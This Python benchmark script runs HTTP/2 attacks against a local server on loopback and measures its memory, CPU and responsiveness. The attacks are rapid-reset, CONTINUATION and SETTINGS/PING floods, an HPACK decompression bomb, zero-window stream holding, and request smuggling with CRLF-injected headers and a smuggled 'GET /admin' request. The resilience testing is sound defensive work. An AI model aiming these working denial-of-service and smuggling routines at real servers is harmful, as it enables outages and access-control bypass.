#!/usr/bin/python3
"""HTTP/2 attacks against a server on loopback, for bench/http/run.sh and
bench/http/attacks.sh: the server's resident memory and CPU seconds while it
is attacked and after, and whether a normal client is answered meanwhile.

  h2attack.py ATTACK PORT PIDS SECONDS [CONNS] [options]
      CONNS client threads (default 16) run ATTACK against 127.0.0.1:PORT
      (TLS, ALPN "h2") for SECONDS, each opening a new connection whenever
      the server ends the last one; meanwhile the summed RSS of PIDS
      (comma-separated) is sampled every 50 ms. Prints
      "peak_kib base_kib cpu_seconds connections after_kib goaways
       probes_ok probes slowest_probe_ms sent_bytes streams".
  --authority NAME   the :authority of every request (default h2.test)
  --path PATH        the path the attacks ask for (default /file)
  --probe URL        a normal "curl --http2" of URL every 250 ms from the
                     start of the attack to the end of the settling time;
                     a probe is ok when it is answered 200 within 1 s
  --resolve HOST:PORT:ADDR   passed to curl with the probe
  --settle SECONDS   after the attack's connections closed, how long to wait
                     before after_kib is read (default 5)

after_kib is the RSS once the attack's connections have been closed for the
settling time; goaways counts the GOAWAY frames the attack's connections
read, as "code:count" pairs ("-" for none); sent_bytes counts the bytes of
the attack's frames that the connections took (a send that failed counts
nothing), streams the streams it opened (rapid-reset: the HEADERS and
RST_STREAM pairs in sends that were taken; 0 for the other attacks).

Attacks: rapid-reset (HEADERS and RST_STREAM pairs), continuation (a header
block that never ends), hpack-bomb (one 4,000-byte table entry, then up to
100 streams whose blocks reference it 250 times: about 250 bytes on the wire
and 1 MiB decoded each, held unread), settings-flood and ping-flood (from a
client that does not read), zero-window (100 streams with every window
shut, held to the end of the attack), smuggling (requests an HTTP/1.1 back
end would read two ways: chunked transfer-encoding, lying content-length, CR
or LF in a value, two :authority). The frames come from the tests' raw
client, which corrects nothing. Every loop is bounded by SECONDS; only
loopback is used.
"""
import argparse
import os
import socket
import subprocess
import sys
import threading
import time

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "..",
                                "internal", "platform", "http", "testdata"))
from h2raw import Conn, block, literal  # noqa: E402
from hyperframe.frame import (ContinuationFrame, DataFrame, Frame, GoAwayFrame,  # noqa: E402
                              HeadersFrame, PingFrame, RstStreamFrame, SettingsFrame)

OPTS = argparse.Namespace(authority="h2.test", path="/file")
GOAWAYS = {}
GOAWAY_LOCK = threading.Lock()
SENT = {"bytes": 0, "streams": 0}
SENT_LOCK = threading.Lock()


def counted_send(self, data):
    """Conn.send that counts what the connection took; False when it failed."""
    if isinstance(data, Frame):
        data = data.serialize()
    try:
        self.sock.sendall(data)
    except OSError:
        return False  # the server went; what it sent is still read
    with SENT_LOCK:
        SENT["bytes"] += len(data)
    return True


Conn.send = counted_send


def base(path=None, method="GET"):
    return [(":method", method), (":scheme", "https"), (":path", path or OPTS.path),
            (":authority", OPTS.authority)]


def rss_kib(pids):
    total = 0
    for pid in pids:
        try:
            with open(f"/proc/{pid}/status") as f:
                for line in f:
                    if line.startswith("VmRSS:"):
                        total += int(line.split()[1])
        except FileNotFoundError:
            pass
    return total


def cpu_seconds(pids):
    tick = os.sysconf("SC_CLK_TCK")
    total = 0
    for pid in pids:
        try:
            with open(f"/proc/{pid}/stat") as f:
                fields = f.read().rsplit(")", 1)[1].split()
            total += int(fields[11]) + int(fields[12])  # utime, stime
        except FileNotFoundError:
            pass
    return total / tick


def drain(c, until):
    """Reads what the server sends until it ends the connection or until,
    noting the code of a GOAWAY it sends."""
    c.sock.settimeout(0.5)
    buf = c.buf
    while time.time() < until:
        while len(buf) >= 9:
            f, length = Frame.parse_frame_header(memoryview(buf[:9]))
            if len(buf) < 9 + length:
                break
            if isinstance(f, GoAwayFrame):
                f.parse_body(memoryview(buf[9:9 + length]))
                with GOAWAY_LOCK:
                    GOAWAYS[f.error_code] = GOAWAYS.get(f.error_code, 0) + 1
            buf = buf[9 + length:]
        try:
            got = c.sock.recv(65536)
        except socket.timeout:
            continue
        except OSError:
            return
        if not got:
            return
        buf += got


def send_chunks(c, frames, until):
    """Sends the frames in pieces of 64 KiB; how many frames went out in
    pieces the connection took."""
    data, n, taken = b"", 0, 0
    for f in frames:
        data += f
        n += 1
        if len(data) >= 1 << 16:
            if time.time() >= until:
                return taken
            if c.send(data):
                taken += n
            data, n = b"", 0
    if data and c.send(data):
        taken += n
    return taken


def rapid_reset(c, until):
    def frames():
        for i in range(10000):
            sid = 1 + 2 * i
            h = HeadersFrame(sid)
            h.data = block(base())
            h.flags.add("END_HEADERS")
            h.flags.add("END_STREAM")
            yield h.serialize() + RstStreamFrame(sid, error_code=8).serialize()
    n = send_chunks(c, frames(), until)
    with SENT_LOCK:
        SENT["streams"] += n
    drain(c, until)


def continuation(c, until):
    h = HeadersFrame(1)
    h.data = block(base())
    c.send(h)
    piece = literal("x-pad", "a" * 16000)

    def frames():
        for _ in range(400):
            cf = ContinuationFrame(1)
            cf.data = piece
            yield cf.serialize()
    send_chunks(c, frames(), until)
    drain(c, until)


def hpack_bomb(c, until):
    # The entry goes in with the first request; each later block is its
    # fields and 250 references to it (index 62, the newest entry).
    first = block(base()) + literal("x-big", "b" * 4000, indexing=True)
    c.headers(1, [], raw=first)
    sid = 3
    while time.time() < until and sid < 202:
        c.headers(sid, [], raw=block(base()) + b"\xbe" * 250)
        sid += 2
    # Nothing is read until the end: the answers wait in the windows.
    drain(c, until)


def flood(kind):
    def run(c, until):
        c.sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        c.sock.settimeout(2)

        def frames():
            for i in range(20000):
                if kind == "settings":
                    yield SettingsFrame(0).serialize()
                else:
                    yield PingFrame(0, opaque_data=i.to_bytes(8, "big")).serialize()
        send_chunks(c, frames(), until)
        drain(c, until)
    return run


def zero_window(c, until):
    # The connection's SETTINGS shut every stream window (see CONN_SETTINGS).
    for sid in range(1, 201, 2):
        c.headers(sid, base())
    # Held without a WINDOW_UPDATE to the end of the attack.
    drain(c, until)


def smuggling(c, until):
    cases = [
        base(path="/", method="POST") + [("transfer-encoding", "chunked")],
        base(path="/", method="POST") + [("content-length", "5")],
        base() + [("x-a", "a\r\nx-injected: 1")],
        base(path="/ HTTP/1.1\r\nHost: x"),
        base() + [(":authority", "other.test")],
    ]
    sid = 1
    while time.time() < until and sid < 1000:
        fields = cases[(sid // 2) % len(cases)]
        end = "content-length" not in dict(fields) and "transfer-encoding" not in dict(fields)
        c.headers(sid, fields, end_stream=end)
        if not end:
            d = DataFrame(sid)
            d.data = b"0\r\n\r\nGET /admin HTTP/1.1\r\nHost: x\r\n\r\n"
            d.flags.add("END_STREAM")
            c.send(d)
        sid += 2
    drain(c, min(until, time.time() + 1))


ATTACKS = {
    "rapid-reset": rapid_reset,
    "continuation": continuation,
    "hpack-bomb": hpack_bomb,
    "settings-flood": flood("settings"),
    "ping-flood": flood("ping"),
    "zero-window": zero_window,
    "smuggling": smuggling,
}
CONN_SETTINGS = {"zero-window": {SettingsFrame.INITIAL_WINDOW_SIZE: 0}}


class Prober:
    """A normal client beside the attack: one curl --http2 every 250 ms."""

    def __init__(self, url, resolve):
        self.url, self.resolve = url, resolve
        self.ok = self.total = 0
        self.slowest = 0.0
        self.stop = threading.Event()
        self.thread = threading.Thread(target=self.run, daemon=True)

    def run(self):
        while not self.stop.is_set():
            cmd = ["curl", "-sk", "--http2", "--max-time", "3", "-o", "/dev/null",
                   "-w", "%{http_code} %{time_total}"]
            if self.resolve:
                cmd += ["--resolve", self.resolve]
            try:
                out = subprocess.run(cmd + [self.url], capture_output=True, text=True,
                                     timeout=5).stdout.split()
                code, secs = out[0], float(out[1])
            except (subprocess.SubprocessError, IndexError, ValueError):
                code, secs = "000", 5.0
            self.total += 1
            self.slowest = max(self.slowest, secs)
            if code == "200" and secs <= 1.0:
                self.ok += 1
            self.stop.wait(0.25)


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("attack", choices=sorted(ATTACKS))
    ap.add_argument("port", type=int)
    ap.add_argument("pids")
    ap.add_argument("secs", type=float)
    ap.add_argument("conns", type=int, nargs="?", default=16)
    ap.add_argument("--authority", default="h2.test")
    ap.add_argument("--path", default="/file")
    ap.add_argument("--probe", default="")
    ap.add_argument("--resolve", default="")
    ap.add_argument("--settle", type=float, default=5)
    args = ap.parse_args()
    OPTS.authority, OPTS.path = args.authority, args.path
    pids = [int(p) for p in args.pids.split(",") if p]
    run = ATTACKS[args.attack]
    prober = Prober(args.probe, args.resolve) if args.probe else None
    if prober:
        prober.thread.start()
    base_kib = rss_kib(pids)
    cpu0 = cpu_seconds(pids)
    until = time.time() + args.secs
    count = [0]
    lock = threading.Lock()

    def worker():
        while time.time() < until:
            try:
                c = Conn(args.port, settings=CONN_SETTINGS.get(args.attack), read_timeout=2)
            except OSError:
                time.sleep(0.05)
                continue
            with lock:
                count[0] += 1
            try:
                run(c, until)
            except OSError:
                pass
            finally:
                try:
                    c.sock.close()
                except OSError:
                    pass

    threads = [threading.Thread(target=worker, daemon=True) for _ in range(args.conns)]
    for t in threads:
        t.start()
    peak = base_kib
    while any(t.is_alive() for t in threads):
        peak = max(peak, rss_kib(pids))
        time.sleep(0.05)
        if time.time() > until + 10:
            break  # a thread stuck in a send: the figures so far stand
    cpu = cpu_seconds(pids) - cpu0
    settle_until = time.time() + args.settle
    while time.time() < settle_until:
        peak = max(peak, rss_kib(pids))
        time.sleep(0.05)
    after = rss_kib(pids)
    if prober:
        prober.stop.set()
        prober.thread.join()
    goaways = ",".join(f"{k}:{v}" for k, v in sorted(GOAWAYS.items())) or "-"
    ok, total, slowest = (prober.ok, prober.total, prober.slowest) if prober else (0, 0, 0.0)
    print(peak, base_kib, f"{cpu:.2f}", count[0], after, goaways, ok, total,
          f"{slowest * 1000:.0f}", SENT["bytes"], SENT["streams"])


if __name__ == "__main__":
    main()
